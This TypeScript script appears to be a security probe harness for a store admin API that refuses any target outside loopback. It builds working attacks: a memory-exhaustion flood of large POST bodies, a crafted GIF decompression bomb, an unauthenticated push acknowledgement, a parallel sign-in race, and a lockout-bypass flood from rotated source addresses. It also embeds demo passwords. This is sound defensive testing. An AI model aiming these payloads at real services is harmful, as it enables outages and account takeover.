/**
 * Replays an attacker's run against a sandbox on this machine and prints what it found:
 * `tsx scripts/attack-probe.ts http://127.0.0.1:PORT SERVICE_PID`. Loopback only: it sends
 * gigabytes and thousands of sign-ins, and signs in to the demo store.
 *
 *   memory    service RSS before and after 900 tokenless 7 MB form bodies (CONCURRENCY at a time, 30)
 *   gif       a GIF whose screen is 1 × 1 and whose frames are 8000 × 8000
 *   ack       an acknowledgement of another phone's order without its device secret
 *   parallel  50 parallel right sign-ins of one account
 *   lockout   a locked account checked again after 10,050 guesses on other names from 503 addresses
 */
import { readFileSync } from 'node:fs'
import { request } from 'node:http'

const [base = 'http://127.0.0.1:8824', pidText = ''] = process.argv.slice(2)
const url = new URL(base)
if (!/^127\.\d+\.\d+\.\d+$/.test(url.hostname)) throw new Error('loopback (127.0.0.0/8) only')
const only = (process.env.PROBES ?? 'memory,gif,ack,parallel,lockout').split(',')
const API = '/app/index.php?i=1&m=mv_desk&c=adminapi'

function rssMb(): number {
  const status = readFileSync(`/proc/${pidText}/status`, 'utf8')
  return Math.round(Number(/VmRSS:\s+(\d+)/.exec(status)?.[1] ?? 0) / 1024)
}

/** A raw POST: resolves with the reply text (or the error), also when the service stops reading. */
function post(path: string, body: Buffer | string, opts: { type?: string; from?: string } = {}): Promise<string> {
  return new Promise((resolve) => {
    const data = typeof body === 'string' ? Buffer.from(body) : body
    const req = request(
      { host: url.hostname, port: url.port, method: 'POST', path, localAddress: opts.from, agent: false, headers: { 'content-type': opts.type ?? 'application/x-www-form-urlencoded', 'content-length': data.length } },
      (res) => {
        let text = ''
        res.on('data', (c: Buffer) => (text += c.toString()))
        res.on('end', () => {
          resolve(text)
          req.destroy()
        })
      },
    )
    req.on('error', (e) => resolve(`error: ${e.message}`))
    req.end(data)
  })
}

const form = (fields: Record<string, string>) => new URLSearchParams(fields).toString()
const call = async (group: string, action: string, fields: Record<string, string>, from?: string) =>
  JSON.parse(await post(`${API}&do=${group}&action=${action}`, form(fields), { from })) as { code: number; msg: string; data: unknown }

async function pool<T>(n: number, jobs: (() => Promise<T>)[]): Promise<T[]> {
  const out: T[] = []
  let next = 0
  await Promise.all(Array.from({ length: n }, async () => {
    while (next < jobs.length) {
      const i = next++
      out[i] = await jobs[i]()
    }
  }))
  return out
}

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms))
const signIn = async (account = 'demo', password = 'mensavo123') => ((await call('login', 'index', { account, password }, '127.0.9.9')).data as { token: string }).token

if (only.includes('memory')) {
  const before = rssMb()
  const body = Buffer.alloc(7 * 1024 * 1024, 'a')
  body.write('page=1&x=')
  const started = Date.now()
  const replies = await pool(Number(process.env.CONCURRENCY ?? 30), Array.from({ length: 900 }, () => () => post(`${API}&do=order&action=index`, body)))
  const peak = rssMb()
  await sleep(5000)
  const msgs = [...new Set(replies.map((r) => r.slice(0, 60)))]
  console.log(`memory: RSS ${before} MB before, ${peak} MB after 900 tokenless 7 MB bodies, ${process.env.CONCURRENCY ?? 30} at a time (${((Date.now() - started) / 1000).toFixed(1)} s), ${rssMb()} MB 5 s later; replies: ${msgs.join(' | ')}`)
}

if (only.includes('gif')) {
  const token = await signIn()
  const size = (w: number, h: number) => Buffer.from([w & 255, w >> 8, h & 255, h >> 8])
  const frame = Buffer.concat([Buffer.from([0x2c, 0, 0, 0, 0]), size(8000, 8000), Buffer.from([0x00, 0x02, 0x02, 0x4c, 0x01, 0x00])])
  const gif = Buffer.concat([Buffer.from('GIF89a', 'latin1'), size(1, 1), Buffer.from([0, 0, 0]), frame, frame, Buffer.from([0x3b])])
  const r = await call('img', 'upload_base64', { token, img: `data:image/png;base64,${gif.toString('base64')}` })
  console.log(`gif: 1 × 1 screen, two frames of 8000 × 8000 (${(8000 * 8000 * 4 * 2) / 2 ** 20} MB decoded): code ${r.code} ${r.msg} ${JSON.stringify(r.data)}`)
}

if (only.includes('ack')) {
  const token = await signIn()
  const device = `probe-${Date.now()}`
  const reg = await call('store', 'add_phone_token', { token, phone_token: device, type: '1', d_name: 'probe' })
  await post('/__sandbox/orders', JSON.stringify({ order_type: 4 }), { type: 'application/json' })
  const ack = await post('/push/ack', JSON.stringify({ device_id: device, id: 1e12 }), { type: 'application/json' })
  const stream = await new Promise<string>((resolve) => {
    const req = request({ host: url.hostname, port: url.port, path: `/push/events?device_id=${device}` }, (res) => {
      let text = `${res.statusCode} `
      res.on('data', (c: Buffer) => (text += c.toString()))
      setTimeout(() => {
        req.destroy()
        resolve(text.replace(/\n/g, ' ').slice(0, 120))
      }, 300)
    })
    req.end()
  })
  console.log(`ack: registration answered ${JSON.stringify(reg.data)}; ack without a secret: ${ack}; stream without a secret: ${stream}`)
}

if (only.includes('parallel')) {
  const replies = await Promise.all(Array.from({ length: 50 }, (_, i) => call('login', 'index', { account: 'staff10', password: '123456' }, `127.0.8.${i + 1}`)))
  const tally: Record<string, number> = {}
  for (const r of replies) tally[r.msg] = (tally[r.msg] ?? 0) + 1
  console.log(`parallel: 50 right sign-ins of one account: ${JSON.stringify(tally)}`)
}

if (only.includes('lockout')) {
  for (let i = 0; i < 5; i++) await call('login', 'index', { account: 'staff11', password: 'wrong' }, '127.0.7.1')
  const locked = await call('login', 'index', { account: 'staff11', password: '123456' }, '127.0.7.1')
  const started = Date.now()
  const jobs = Array.from({ length: 10_050 }, (_, i) => () => call('login', 'index', { account: `flood-${i}`, password: 'x' }, `127.1.${Math.floor(i / 20 / 250)}.${(Math.floor(i / 20) % 250) + 1}`))
  const flood = await pool(64, jobs)
  const refused = flood.filter((r) => r.msg !== '账号或密码错误').length
  const after = await call('login', 'index', { account: 'staff11', password: '123456' }, '127.0.7.2')
  console.log(`lockout: before the flood "${locked.msg}"; 10,050 guesses from 503 addresses in ${((Date.now() - started) / 1000).toFixed(0)} s (${refused} refused unchecked); then the right password: code ${after.code} "${after.msg}"`)
}
